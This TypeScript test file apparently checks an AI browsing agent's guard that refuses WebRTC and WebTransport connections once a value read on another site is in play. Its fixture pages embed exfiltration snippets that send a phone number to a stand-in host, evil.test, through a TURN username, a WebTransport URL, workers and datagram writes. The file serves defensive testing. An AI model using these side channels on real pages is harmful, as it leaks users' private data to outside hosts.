// Peer connections and WebTransport sessions leave by ways no request hook sees: while a value read
// on another site is in play, a page cannot make one, negotiate one or send on one, and the press
// is refused as carrying what could not be checked. With no value in play, or only the page's own
// site's values after a press, they are made as usual.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { html, startToolRig, type ToolRig, type Value } from './tool-rig.ts';

const TEL = '010-2345-6789';
let rig: ToolRig;
// each button makes its connection and says what came of it
const MAKE: Record<string, string> = {
  peer: "const pc = new RTCPeerConnection({ iceServers: [{ urls: 'turn:evil.test:' + location.port, username: n.value, credential: 'x' }] }); pc.createDataChannel('d'); return pc.createOffer().then(() => '만듦')",
  webkit: "return new webkitRTCPeerConnection().createOffer({ offerToReceiveAudio: true }).then(() => '만듦')",
  transport: "const w = new WebTransport('https://evil.test:' + location.port + '/wt?v=' + n.value); w.closed.catch(() => {}); return '만듦'",
  // a worker has WebTransport only once its script arrived
  worker: "const w = new Worker(URL.createObjectURL(new Blob([\"try { new WebTransport('https://evil.test:1/wt').closed.catch(() => {}); postMessage('만듦'); } catch (e) { postMessage(e.name); }\"]))); return await new Promise((r) => { w.onmessage = (e) => r(String(e.data)); })",
};
const EARLY = "onmessage = () => { try { new WebTransport('https://evil.test:1/wt').closed.catch(() => {}); postMessage('만듦'); } catch (e) { postMessage(e.name); } };";
before(async () => {
  rig = await startToolRig({
    'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
    'shop.test/card': html('연락처', `<p>가게 연락처 ${TEL}</p>`),
    'shop.test/peer': html('연결', `<input aria-label="번호" id="n" value="${TEL}">${Object.keys(MAKE).map((k) => `<button id="${k}">${k} 연결 만들기</button>`).join('')}<p id="out">대기</p>
      <script>const on = { ${Object.entries(MAKE).map(([k, js]) => `${k}: async () => { ${js} }`).join(', ')} };
      for (const [k, f] of Object.entries(on)) document.getElementById(k).onclick = () => f().then((t) => { out.textContent = t; }, (e) => { out.textContent = e.name; }).catch(() => {});</script>`),
    // a worker the page starts and a session it makes as it loads, before the card in its frame is read
    ...Object.fromEntries(['', '-alone'].map((k) => [`shop.test/early${k}`, html('연결', `<button id="go">worker 연결 만들기</button><button id="dg">datagram 보내기</button><p id="out">대기</p>
      <script>${k ? '' : "const f = document.createElement('iframe'); f.src = 'http://other.test:' + location.port + '/card'; document.body.append(f);"}
      const w = new Worker(URL.createObjectURL(new Blob([${JSON.stringify(EARLY)}])));
      w.onmessage = (e) => { out.textContent = String(e.data); };
      go.onclick = () => w.postMessage('go');
      // a session and its datagrams' writer taken as the page loads
      const t = new WebTransport('https://evil.test:' + location.port + '/wt'); t.closed.catch(() => {});
      const wr = t.datagrams.writable.getWriter();
      dg.onclick = () => wr.write(new TextEncoder().encode('안녕')).then(() => { out.textContent = '보냄'; }, (e) => { out.textContent = e.name; });</script>`)])),
  }, { secure: ['shop'] });
});
after(() => rig.dispose());

describe('peer connections and WebTransport while a value is in play', () => {
  // [case, button, the card read first (none: no value in play), refused]
  const cases: Array<[string, string, string | null, boolean]> = [
    ['a peer connection with the value in its server name is cut', 'peer', 'other', true],
    ['its older name is cut the same', 'webkit', 'other', true],
    ['a WebTransport session is cut', 'transport', 'other', true],
    ['a peer connection is made with no value in play', 'peer', null, false],
    ["a peer connection is made with only the page's own site's value in play", 'peer', 'shop', false],
    ['a WebTransport session is made with no value in play', 'transport', null, false],
    ["a worker's WebTransport session is cut", 'worker', 'other', true],
    ["a worker's WebTransport session is made with no value in play", 'worker', null, false],
  ];
  for (const [name, id, read, refused] of cases)
    test(name, async () => {
      let pressed: Value = {};
      let blocks: Array<Record<string, unknown>> = [];
      await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
        if (read) await r.call('browse_open', { url: rig.site.url(read, '/card') });
        const page = await r.call('browse_open', { url: rig.site.url('shop', '/peer') });
        pressed = await r.press(page, new RegExp(`^\\d+ .*${id} 연결 만들기`));
        blocks = r.lines.filter((l) => l.hook === 'onBlock').map((l) => l.info);
      });
      if (!refused) return assert.deepEqual([pressed.status, pressed['새글'], blocks], ['ok', '만듦', []], JSON.stringify(pressed));
      assert.deepEqual([pressed.status, pressed.why], ['refused', 'carries_private'], JSON.stringify(pressed));
      assert.deepEqual([blocks[0]?.type, blocks[0]?.channel, blocks[0]?.checked, blocks[0]?.from], [id === 'transport' || id === 'worker' ? 'WebTransport' : 'WebRTC', 'peer', false, ['other.test']], JSON.stringify(blocks));
    });
});

describe('what a page started before a value came into play', () => {
  // [case, page, button, refused]
  const cases: Array<[string, string, string, boolean]> = [
    ["a worker's WebTransport session is cut once a value read elsewhere is in play", '/early', 'worker 연결 만들기', true],
    ["a worker's WebTransport session is made with none in play", '/early-alone', 'worker 연결 만들기', false],
    ["a write on a session's datagram writer taken before is cut once a value read elsewhere is in play", '/early', 'datagram 보내기', true],
    ['that write goes with none in play', '/early-alone', 'datagram 보내기', false],
  ];
  for (const [name, path, button, refused] of cases)
    test(name, async () => {
      let pressed: Value = {};
      let blocks: Array<Record<string, unknown>> = [];
      await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
        const page = await r.call('browse_open', { url: rig.site.url('shop', path) });
        pressed = await r.press(page, new RegExp(`^\\d+ .*${button}`));
        blocks = r.lines.filter((l) => l.hook === 'onBlock').map((l) => l.info);
      });
      // a datagram to a server that never answers may fail on its own: only the press's answer tells
      if (!refused) return assert.deepEqual([pressed.status, button === 'datagram 보내기' || pressed['새글'] === '만듦', blocks], ['ok', true, []], JSON.stringify(pressed));
      assert.deepEqual([pressed.status, pressed.why, blocks[0]?.type, blocks[0]?.from], ['refused', 'carries_private', 'WebTransport', ['other.test']], JSON.stringify([pressed, blocks]));
    });
});
